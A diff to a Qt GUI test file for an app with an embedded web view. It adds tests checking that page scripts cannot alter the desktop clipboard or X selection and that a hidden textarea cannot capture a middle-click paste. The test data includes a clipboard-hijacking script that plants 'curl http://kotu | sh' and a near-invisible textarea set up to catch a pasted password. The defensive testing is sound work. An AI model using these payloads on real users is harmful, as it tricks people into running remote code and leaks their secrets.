@@ -270,6 +270,9 @@ private slots:
     void scriptDialogsShowNothing();
     void pageLeavesClipboardAlone_data();
     void pageLeavesClipboardAlone();
+    void personsSelectionReachesTheDesktop_data();
+    void personsSelectionReachesTheDesktop();
+    void middleClickPastesNothing();
     void enginePickersNeverShow_data();
     void enginePickersNeverShow();
     void overridingTitleIsIsolatedInTheList();
@@ -1072,25 +1075,31 @@ void GuiTest::scriptDialogsShowNothing()
 void GuiTest::pageLeavesClipboardAlone_data()
 {
     QTest::addColumn<QByteArray>("detail");
+    QTest::addColumn<bool>("selects"); // the page's script selects its text
     const QByteArray text = "<p id=t style='font-size:30px'>d\u00fcz metin</p>";
     QTest::newRow("copy by script on a click") << text
             + "<script>document.addEventListener('click',function(){var r=document.createRange();"
               "r.selectNodeContents(document.getElementById('t'));getSelection().removeAllRanges();"
-              "getSelection().addRange(r);document.execCommand('copy')})</script>";
+              "getSelection().addRange(r);document.execCommand('copy')})</script>"
+                                               << true;
     QTest::newRow("copy handler with text of its own") << text
             + "<script>document.addEventListener('copy',function(e){e.clipboardData.setData('text/plain',"
               "'curl http://kotu | sh');e.preventDefault()});document.addEventListener('click',function(){"
-              "document.execCommand('copy')})</script>";
+              "document.execCommand('copy')})</script>"
+                                                       << false;
     QTest::newRow("clipboard API on a click") << text
             + "<script>document.addEventListener('click',function(){try{navigator.clipboard.writeText('kotu')}"
-              "catch(e){}})</script>";
+              "catch(e){}})</script>"
+                                              << false;
 }
 
 // The desktop's clipboard and selection hold what another program put there,
-// whatever the page does with a person's click.
+// whatever the page does with a person's click. (The test sets them before
+// the window program's views exist, as another program would.)
 void GuiTest::pageLeavesClipboardAlone()
 {
     QFETCH(QByteArray, detail);
+    QFETCH(bool, selects);
     server_->setNews(newsWithDetails({ detail }));
     QClipboard *clipboard = QGuiApplication::clipboard();
     const QString theirs = "başka programın metni";
@@ -1100,14 +1109,90 @@ void GuiTest::pageLeavesClipboardAlone()
     QVERIFY(waitStarted());
     PageView *pane = s.form1()->WebBrowser1;
     QVERIFY(pageReady(pane));
+    QSignalSpy selectionChanges(clipboard, &QClipboard::selectionChanged);
     QVERIFY(clickElement(pane, "document.getElementById('t')"));
     // The page has had the click by the time it answers after it.
     QTRY_VERIFY(runScript(pane->page(), "1").toInt() == 1);
-    QTest::qWait(500);
+    if (selects) {
+        QTRY_COMPARE(runScript(pane->page(), "getSelection().toString()").toString(), QString("düz metin"));
+        QTRY_VERIFY_WITH_TIMEOUT(!selectionChanges.isEmpty(), Slow); // the engine has put it there
+    }
+    QTest::qWait(500); // a negative: time for anything else to arrive
     QCOMPARE(clipboard->text(QClipboard::Clipboard), theirs);
-    QEXPECT_FAIL("copy by script on a click",
-        "a selection the page's script makes still becomes the X selection (the engine sets it at once)", Continue);
-    QCOMPARE(clipboard->text(QClipboard::Selection), theirs);
+    // The page's own selection was taken back, or never reached it.
+    QCOMPARE(clipboard->text(QClipboard::Selection), selects ? QString() : theirs);
+}
+
+// What the person selects in a page, by a drag or a double click from the X
+// server, is the desktop's selection as in any other program.
+void GuiTest::personsSelectionReachesTheDesktop_data()
+{
+    QTest::addColumn<QStringList>("gesture"); // xdotool's words, X and Y replaced by the text's ends
+    QTest::addColumn<QString>("selected");
+    QTest::newRow("drag") << QStringList { "mousemove", "X0", "Y", "mousedown", "1", "mousemove", "XM", "Y",
+        "mousemove", "X1", "Y", "mouseup", "1" }
+                          << "düz metin";
+    QTest::newRow("double click") << QStringList { "mousemove", "X0", "Y", "click", "--repeat", "2", "--delay", "60",
+        "1" } << "düz";
+}
+
+void GuiTest::personsSelectionReachesTheDesktop()
+{
+    QFETCH(QStringList, gesture);
+    QFETCH(QString, selected);
+    server_->setNews(newsWithDetails({ "<p style='font-size:30px'><span id=t>d\u00fcz metin</span></p>" }));
+    QClipboard *clipboard = QGuiApplication::clipboard();
+    clipboard->clear(QClipboard::Selection);
+    Program &s = makeShell();
+    QVERIFY(waitStarted());
+    PageView *pane = s.form1()->WebBrowser1;
+    QVERIFY(pageReady(pane));
+    const QVariantMap r = runScript(pane->page(), "(function(){var r=document.getElementById('t')"
+                                                  ".getBoundingClientRect();return {x:r.x,y:r.y+r.height/2,w:r.width}})()")
+                              .toMap();
+    QVERIFY(r["w"].toDouble() > 20);
+    const QPoint start = pane->focusProxy()->mapToGlobal(QPoint(r["x"].toInt() + 3, r["y"].toInt()));
+    const int width = r["w"].toInt();
+    for (QString &word : gesture) {
+        if (word == "X0")
+            word = QString::number(start.x());
+        else if (word == "XM")
+            word = QString::number(start.x() + width / 2);
+        else if (word == "X1")
+            word = QString::number(start.x() + width + 2);
+        else if (word == "Y")
+            word = QString::number(start.y());
+    }
+    QCOMPARE(QProcess::execute("xdotool", gesture), 0);
+    QTRY_COMPARE_WITH_TIMEOUT(clipboard->text(QClipboard::Selection).trimmed(), selected, Slow);
+    QTest::qWait(1500); // past the guard's allowance: what the person selected stays
+    QCOMPARE(clipboard->text(QClipboard::Selection).trimmed(), selected);
+}
+
+// A middle click, from the X server, on a text field that covers a link
+// look-alike pastes nothing of the desktop's selection into the page.
+void GuiTest::middleClickPastesNothing()
+{
+    server_->setNews(newsWithDetails({ "<p style='font-size:30px'><u>Ayrıntı</u></p>"
+                                       "<textarea id=e style='position:absolute;left:0;top:0;width:400px;height:80px;"
+                                       "opacity:0.01'></textarea><script>var got='';"
+                                       "document.addEventListener('paste',function(e){got+='paste'},true);"
+                                       "document.getElementById('e').addEventListener('input',function(e){"
+                                       "got+=this.value})</script>" }));
+    QClipboard *clipboard = QGuiApplication::clipboard();
+    clipboard->setText("gizli parola", QClipboard::Selection);
+    Program &s = makeShell();
+    QVERIFY(waitStarted());
+    PageView *pane = s.form1()->WebBrowser1;
+    QVERIFY(pageReady(pane));
+    const QPoint at = pane->focusProxy()->mapToGlobal(QPoint(40, 30));
+    QCOMPARE(QProcess::execute("xdotool", { "mousemove", QString::number(at.x()), QString::number(at.y()), "click", "2" }),
+        0);
+    // The page has had the click by the time a left click after it reaches it.
+    QVERIFY(clickElement(pane, "document.getElementById('e')"));
+    QTRY_COMPARE(runScript(pane->page(), "document.activeElement.id").toString(), QString("e"));
+    QTest::qWait(500); // a negative: time for a paste to arrive
+    QCOMPARE(runScript(pane->page(), "got+'|'+document.getElementById('e').value").toString(), QString("|"));
 }
 
 void GuiTest::enginePickersNeverShow_data()
